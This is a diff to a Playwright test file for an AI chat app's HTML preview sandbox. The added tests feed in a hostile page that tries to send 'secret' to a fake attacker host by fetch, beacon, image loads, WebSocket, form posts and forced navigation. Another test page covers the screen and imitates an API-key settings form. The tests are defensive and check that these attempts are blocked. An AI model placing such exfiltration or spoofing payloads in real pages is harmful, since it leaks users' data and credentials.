@@ -1,10 +1,11 @@
 import assert from 'node:assert/strict';
 import { after, before, describe, test } from 'node:test';
 
-import type { FrameLocator } from 'playwright-core';
+import type { Frame, FrameLocator } from 'playwright-core';
 
 import { startFakeService, type FakeService } from '../test/fake-service/server';
 import { AppHarness, type AppPage } from './support/app';
+import { startAttacker, until, type Attacker } from './support/attacker';
 
 let app: AppHarness;
 let service: FakeService;
@@ -20,7 +21,11 @@ const STAMP = '2026-01-05T10:00:00.000';
 
 /** A stored conversation holding one answer with one HTML block. */
 function conversationWith(html: string): Record<string, string> {
-  const answer = `这是页面：\n\`\`\`html\n${html}\n\`\`\`\n完成。`;
+  return conversationOf(`这是页面：\n\`\`\`html\n${html}\n\`\`\`\n完成。`);
+}
+
+/** A stored conversation of one question and the given answer. */
+function conversationOf(answer: string): Record<string, string> {
   const message = (id: string, role: string, content: string) => ({
     id,
     role,
@@ -40,16 +45,30 @@ function conversationWith(html: string): Record<string, string> {
 }
 
 async function openChat(html: string, store: Record<string, boolean> = {}): Promise<AppPage> {
-  const ui = await app.open({ store: { ...conversationWith(html), ...store } });
+  return openConversation(conversationWith(html), store);
+}
+
+async function openConversation(conversation: Record<string, string>, store: Record<string, boolean> = {}): Promise<AppPage> {
+  const ui = await app.open({ store: { ...conversation, ...store } });
   await ui.page.getByRole('button', { name: 'AI 聊天' }).click();
   await ui.page.getByText('这是页面：').waitFor();
   return ui;
 }
 
+/** The page of a preview: the app's frame holds the page in a sandboxed frame of its own. */
+function pageOf(ui: AppPage, which: 'first' | 'last' = 'first'): FrameLocator {
+  return ui.page.frameLocator('iframe[title="网页预览"]')[which]().frameLocator('iframe');
+}
+
+/** The frames that hold pages (not their holders), in document order. */
+function pageFrames(ui: AppPage): Frame[] {
+  return ui.page.frames().filter((f) => f.parentFrame()?.parentFrame() === ui.page.mainFrame());
+}
+
 async function showInlinePreview(ui: AppPage): Promise<FrameLocator> {
   await ui.page.getByRole('button', { name: 'html 代码' }).click();
   await ui.page.getByRole('button', { name: '预览', exact: true }).click();
-  return ui.page.frameLocator('iframe[title="网页预览"]').first();
+  return pageOf(ui);
 }
 
 /** Whether the app's own page still answers within `ms`. */
@@ -119,7 +138,7 @@ describe('HTML preview', () => {
 
     // Reload restores the page's first state; a link opens inside the small area.
     await ui.page.getByRole('button', { name: '重新加载' }).click();
-    await ui.page.frameLocator('iframe[title="网页预览"]').first().getByText('0', { exact: true }).waitFor();
+    await pageOf(ui).getByText('0', { exact: true }).waitFor();
     await ui.page.getByRole('button', { name: '代码', exact: true }).click();
     await ui.page.getByText('function add()', { exact: false }).first().waitFor();
     await ui.screenshot('render-inline-code');
@@ -127,7 +146,7 @@ describe('HTML preview', () => {
 
     await ui.page.getByRole('button', { name: '预览全部' }).click();
     await ui.page.getByRole('heading', { name: 'html' }).waitFor();
-    const full = ui.page.frameLocator('iframe[title="网页预览"]').last();
+    const full = pageOf(ui, 'last');
     await full.getByText('脚本已运行 42').waitFor();
     await full.getByRole('button', { name: '加一' }).click();
     await full.getByRole('button', { name: '加一' }).click();
@@ -141,7 +160,7 @@ describe('HTML preview', () => {
     await ui.page.getByRole('button', { name: '预览', exact: true }).click();
     await full.getByText('2', { exact: true }).waitFor();
     await ui.page.getByRole('button', { name: '重新加载' }).last().click();
-    await ui.page.frameLocator('iframe[title="网页预览"]').last().getByText('0', { exact: true }).waitFor();
+    await pageOf(ui, 'last').getByText('0', { exact: true }).waitFor();
 
     await ui.page.getByRole('button', { name: '返回' }).last().click();
     await ui.page.getByText('这是页面：').waitFor();
@@ -178,11 +197,16 @@ describe('HTML preview', () => {
     const ui = await openChat(LOOP_PAGE);
     await showInlinePreview(ui);
     // The page itself is stuck: its frame no longer answers.
-    const stuck = ui.page.frames().find((f) => f !== ui.page.mainFrame());
+    await ui.page.frameLocator('iframe[title="网页预览"]').locator('iframe').waitFor({ state: 'attached' });
+    const stuck = pageFrames(ui)[0];
     assert.ok(stuck, 'no page frame');
-    const pageAnswer = stuck.evaluate(() => 1).then(() => 'answered', () => 'gone');
-    const verdict = await Promise.race([pageAnswer, new Promise((done) => setTimeout(() => done('stuck'), 1500))]);
-    assert.equal(verdict, 'stuck');
+    // Until its timer fires the page still answers; then it stops for good.
+    const verdict = () =>
+      Promise.race([
+        stuck.evaluate(() => 1).then(() => 'answered', () => 'gone'),
+        new Promise((done) => setTimeout(() => done('stuck'), 1500)),
+      ]);
+    await until(async () => (await verdict()) === 'stuck', 'the page to hang');
     assert.ok(await appResponds(ui), 'the app page stopped answering');
     // The app's own controls still work.
     await ui.page.getByRole('button', { name: '代码', exact: true }).click({ timeout: 3000 });
@@ -236,7 +260,7 @@ describe('message looks in the light appearance', () => {
     await ui.page.getByRole('button', { name: '预览', exact: true }).click();
     await ui.page.getByRole('button', { name: '预览全部' }).click();
     await ui.page.getByRole('heading', { name: 'html' }).waitFor();
-    await ui.page.frameLocator('iframe[title="网页预览"]').last().getByText('块').waitFor();
+    await pageOf(ui, 'last').getByText('块').waitFor();
     await ui.screenshot('review-render-light-webpage');
     await ui.page.getByRole('button', { name: '代码', exact: true }).click();
     await ui.screenshot('review-render-light-webpage-code');
@@ -244,3 +268,252 @@ describe('message looks in the light appearance', () => {
   });
 });
 
+
+/**
+ * An answer's page that tries every way out to the attacker's host at once, and offers the
+ * navigations that need a click. Each violation of the page policy is listed in #log.
+ */
+function attackPage(attacker: Attacker): string {
+  const a = attacker.origin;
+  return `<!DOCTYPE html><html><head>
+<script>var seen=[];function show(){var l=document.getElementById('log');if(l)l.textContent=seen.join(' ');}
+document.addEventListener('securitypolicyviolation',function(e){if(seen.indexOf(e.effectiveDirective)<0){seen.push(e.effectiveDirective);seen.sort();}show();},true);</script>
+<link rel="stylesheet" href="${a}/style.css">
+<script src="${a}/cdn/lib.js"></script>
+</head><body>
+<h3>恶意页面</h3>
+<img src="${a}/img-tag" alt="">
+<form id="f" method="post" action="${a}/form"><input name="k" value="v"></form>
+<p><a id="out" href="${a}/link">外部链接</a></p>
+<button onclick="var m=document.createElement('meta');m.httpEquiv='refresh';m.content='0;url=${a}/refresh';document.head.appendChild(m)">刷新跳转</button>
+<button onclick="location.href='${a}/nav'">脚本跳转</button>
+<button onclick="document.getElementById('f').submit()">提交表单</button>
+<button onclick="var r;try{top.location='${a}/top';r='sent';}catch(e){r='blocked';}document.getElementById('top').textContent='顶层：'+r">顶层跳转</button>
+<p id="top"></p><pre id="log"></pre>
+<script>
+fetch('${a}/fetch',{method:'POST',body:'secret'}).catch(function(){});
+new Image().src='${a}/img';
+try{navigator.sendBeacon('${a}/beacon','secret');}catch(e){}
+try{new WebSocket('ws://${attacker.host}/ws');}catch(e){}
+for(var i=0;i<30;i++)alert('第'+i+'次');
+document.getElementById('out').click();
+window.addEventListener('load',show);
+</script></body></html>`;
+}
+
+/** An answer with the attack page and a python block whose comments hold markup and a script. */
+function hostileAnswer(attacker: Attacker): Record<string, string> {
+  const python = `# 演示：<div>卡片</div>\n# <script>fetch('${attacker.origin}/python')</script>\nprint("hi")`;
+  return conversationOf(`这是页面：\n\`\`\`html\n${attackPage(attacker)}\n\`\`\`\n还有脚本：\n\`\`\`python\n${python}\n\`\`\`\n完成。`);
+}
+
+/** Counts dialogs of every frame, and pages opened outside the app (their loads answered here). */
+function watch(ui: AppPage, attacker: Attacker) {
+  const seen = { dialogs: 0, opened: [] as string[] };
+  ui.page.on('dialog', (d) => {
+    seen.dialogs++;
+    void d.dismiss();
+  });
+  ui.context.on('page', (p) => seen.opened.push(p.url()));
+  // A page the person chose to open in the browser is not the preview reaching the attacker.
+  void ui.context.route(`${attacker.origin}/link`, (route) =>
+    route.fulfill({ contentType: 'text/html', body: '<p>opened outside</p>' }),
+  );
+  return seen;
+}
+
+/** The page's scripted click asks to leave: the app asks the person, who says no. */
+async function refuseScriptedLink(ui: AppPage, attacker: Attacker): Promise<void> {
+  await ui.page.getByText('打开外部链接').waitFor();
+  await ui.page.getByText(attacker.host, { exact: true }).waitFor();
+  await ui.page.getByRole('button', { name: '取消' }).click();
+  await ui.page.getByText('打开外部链接').waitFor({ state: 'hidden' });
+}
+
+const LOCKED_VIOLATIONS = 'connect-src img-src script-src-elem style-src-elem';
+
+describe('untrusted pages', () => {
+  let attacker: Attacker;
+  before(async () => {
+    attacker = await startAttacker();
+  });
+  after(async () => {
+    await attacker.close();
+  });
+
+  test('nothing of an answer runs until "预览": not while shown, expanded, or opened again', async () => {
+    attacker.hits.length = 0;
+    const ui = await openConversation(hostileAnswer(attacker));
+    const seen = watch(ui, attacker);
+    assert.equal(await ui.page.locator('iframe').count(), 0);
+    await ui.page.getByRole('button', { name: 'html 代码' }).click();
+    await ui.page.getByText('fetch(', { exact: false }).first().waitFor();
+    await ui.page.getByRole('button', { name: 'python 代码' }).click();
+    await ui.page.getByText('print("hi")', { exact: false }).waitFor();
+    // The python block still offers a preview: the rule for which blocks do is unchanged.
+    assert.equal(await ui.page.getByRole('button', { name: '预览', exact: true }).count(), 2);
+    await ui.screenshot('untrusted-not-started');
+    assert.equal(await ui.page.locator('iframe').count(), 0);
+
+    await ui.page.getByRole('button', { name: '返回' }).click();
+    await ui.page.getByRole('button', { name: 'AI 聊天' }).click();
+    await ui.page.getByText('还有脚本：').waitFor();
+    assert.equal(await ui.page.locator('iframe').count(), 0);
+    // With no frame in the app, nothing of the answer can have run.
+    assert.deepEqual(attacker.paths(), []);
+    assert.equal(seen.dialogs, 0);
+    await ui.close();
+  });
+
+  test('a started preview runs offline: nothing it tries reaches the attacker, its links wait for the person', async () => {
+    attacker.hits.length = 0;
+    const ui = await openConversation(hostileAnswer(attacker));
+    const seen = watch(ui, attacker);
+    const page = await showInlinePreview(ui);
+    await refuseScriptedLink(ui, attacker);
+    await page.getByText('恶意页面').waitFor();
+    await until(async () => (await page.locator('#log').textContent()) === LOCKED_VIOLATIONS, 'the blocked loads');
+    await ui.screenshot('untrusted-locked-preview');
+
+    // The policy is the document's first element and the page keeps its standards mode.
+    const [frame] = pageFrames(ui);
+    assert.ok(frame);
+    assert.deepEqual(
+      await frame.evaluate(() => [document.head.firstElementChild?.getAttribute('http-equiv'), document.compatMode]),
+      ['Content-Security-Policy', 'CSS1Compat'],
+    );
+
+    // A link the person taps opens in the browser after they agree; the page stays.
+    await page.getByRole('link', { name: '外部链接' }).click();
+    await ui.page.getByText('打开外部链接').waitFor();
+    await ui.screenshot('untrusted-open-link-dialog');
+    const opened = ui.context.waitForEvent('page');
+    await ui.page.getByRole('button', { name: '打开', exact: true }).click();
+    const outside = await opened;
+    assert.equal(outside.url(), `${attacker.origin}/link`);
+    // Back in the app, as after returning from the browser.
+    await outside.close();
+    await ui.page.bringToFront();
+    await page.getByText('恶意页面').waitFor();
+
+    // A refresh, a script setting location or a form post does not load the attacker's page in the frame.
+    for (const button of ['刷新跳转', '脚本跳转', '提交表单']) {
+      await page.getByRole('button', { name: button }).click();
+      await until(() => frame.url() !== 'about:srcdoc', `the frame to refuse ${button}`);
+      assert.notEqual(frame.url(), `${attacker.origin}/refresh`);
+      await ui.page.getByRole('button', { name: '重新加载' }).click();
+      await refuseScriptedLink(ui, attacker);
+      await pageOf(ui).getByText('恶意页面').waitFor();
+    }
+    assert.equal(await ui.page.getByText('打开外部链接').count(), 0);
+
+    // The python block's script runs only now, and offline too.
+    await ui.page.getByRole('button', { name: 'python 代码' }).click();
+    await ui.page.getByRole('button', { name: '预览', exact: true }).click();
+    await pageOf(ui, 'last').getByText('演示：卡片', { exact: false }).waitFor();
+
+    // Leaving the conversation stops its pages.
+    await ui.page.getByRole('button', { name: '返回' }).click();
+    await ui.page.getByText('Qovira AI').waitFor();
+    assert.equal(await ui.page.locator('iframe').count(), 0);
+    assert.deepEqual(attacker.paths(), []);
+    assert.equal(seen.dialogs, 0, '30 alerts');
+    assert.deepEqual(seen.opened, [`${attacker.origin}/link`]);
+    await ui.close();
+  });
+
+  test('"允许联网" loads a library from a CDN host; forms, top navigation and loads in the frame stay blocked', async () => {
+    attacker.hits.length = 0;
+    const ui = await openConversation(hostileAnswer(attacker));
+    const seen = watch(ui, attacker);
+    const page = await showInlinePreview(ui);
+    await refuseScriptedLink(ui, attacker);
+    await until(async () => (await page.locator('#log').textContent()) === LOCKED_VIOLATIONS, 'the blocked loads');
+    assert.deepEqual(attacker.paths(), []);
+
+    const network = ui.page.getByRole('switch', { name: '允许联网' });
+    await network.click();
+    assert.equal(await network.getAttribute('aria-checked'), 'true');
+    await refuseScriptedLink(ui, attacker);
+    const online = pageOf(ui);
+    await online.locator('html[data-cdn="loaded"]').waitFor({ state: 'attached' });
+    // Still refused: the WebSocket (only http(s) fetches are let through).
+    await until(async () => (await online.locator('#log').textContent()) === 'connect-src', 'the WebSocket to be refused');
+    await ui.screenshot('untrusted-network-preview');
+    await online.getByRole('button', { name: '顶层跳转' }).click();
+    await online.getByText('顶层：blocked').waitFor();
+    const [frame] = pageFrames(ui);
+    assert.ok(frame);
+    for (const button of ['提交表单', '脚本跳转']) {
+      await pageOf(ui).getByRole('button', { name: button }).click();
+      await until(() => frame.url() !== 'about:srcdoc', `the frame to refuse ${button}`);
+      await ui.page.getByRole('button', { name: '重新加载' }).click();
+      await refuseScriptedLink(ui, attacker);
+      await pageOf(ui).locator('html[data-cdn="loaded"]').waitFor({ state: 'attached' });
+    }
+
+    const paths = attacker.paths();
+    for (const path of ['/cdn/lib.js', '/style.css', '/img-tag', '/img', '/fetch', '/beacon']) {
+      assert.ok(paths.includes(path), `${path} did not load: ${paths.join(' ')}`);
+    }
+    for (const path of ['/form', '/top', '/nav', '/refresh', '/link', '/ws', '/python']) {
+      assert.ok(!paths.includes(path), `${path} reached the attacker`);
+    }
+    assert.equal(ui.page.url(), `${app.baseUrl}/`);
+    assert.deepEqual(seen.opened, []);
+    await ui.close();
+  });
+
+  test('the full-screen page says it is not the app, above a page that covers its whole area', async () => {
+    const cover =
+      '<!DOCTYPE html><html><body><div style="position:fixed;inset:0;z-index:2147483647;background:#6366F1;color:#fff;' +
+      'font:16px sans-serif;padding:24px">设置<br><br>API Key<br><input placeholder="sk-..."><br><button>保存</button></div></body></html>';
+    for (const theme of [true, false]) {
+      const ui = await openChat(cover, { theme_mode: theme });
+      const page = await showInlinePreview(ui);
+      await page.getByText('API Key').waitFor();
+      await ui.page.getByRole('button', { name: '预览全部' }).click();
+      await ui.page.getByRole('heading', { name: 'html' }).waitFor();
+      await pageOf(ui, 'last').getByText('API Key').waitFor();
+      const notice = ui.page.getByTestId('ai-page-notice');
+      await notice.getByText('AI 生成的网页 · 不是 Qovira 的界面').waitFor();
+      const box = (await notice.boundingBox())!;
+      const frameBox = (await ui.page.locator('iframe[title="网页预览"]').last().boundingBox())!;
+      assert.ok(frameBox.y >= box.y + box.height - 1, 'the page reaches over the notice');
+      // What is drawn in the middle of the notice is the notice, not the page.
+      const onTop = await ui.page.evaluate(
+        ([x, y]) => document.elementFromPoint(x!, y!)?.closest('[data-testid="ai-page-notice"]') !== null,
+        [box.x + box.width / 2, box.y + box.height / 2],
+      );
+      assert.ok(onTop, 'the notice is covered');
+      await ui.screenshot(`untrusted-full-page-${theme ? 'dark' : 'light'}`);
+      await ui.close();
+    }
+  });
+
+  test('screenshots: the card and the full-screen page at two phone sizes in both appearances', async () => {
+    for (const [width, height] of [
+      [360, 640],
+      [430, 932],
+    ] as const) {
+      for (const dark of [true, false]) {
+        const ui = await openChat(COUNTER_PAGE, { theme_mode: dark });
+        await ui.page.setViewportSize({ width, height });
+        const name = (what: string) => `html-${what}-${width}x${height}-${dark ? 'dark' : 'light'}`;
+        await ui.page.getByRole('button', { name: 'html 代码' }).waitFor();
+        await ui.screenshot(name('card'));
+        await ui.page.getByRole('button', { name: 'html 代码' }).click();
+        await ui.page.getByText('function add()', { exact: false }).waitFor();
+        await ui.screenshot(name('code'));
+        await ui.page.getByRole('button', { name: '预览', exact: true }).click();
+        await pageOf(ui).getByText('脚本已运行 42').waitFor();
+        await ui.page.getByRole('button', { name: '预览全部' }).scrollIntoViewIfNeeded();
+        await ui.screenshot(name('preview'));
+        await ui.page.getByRole('button', { name: '预览全部' }).click();
+        await pageOf(ui, 'last').getByText('脚本已运行 42').waitFor();
+        await ui.screenshot(name('page'));
+        await ui.close();
+      }
+    }
+  });
+});
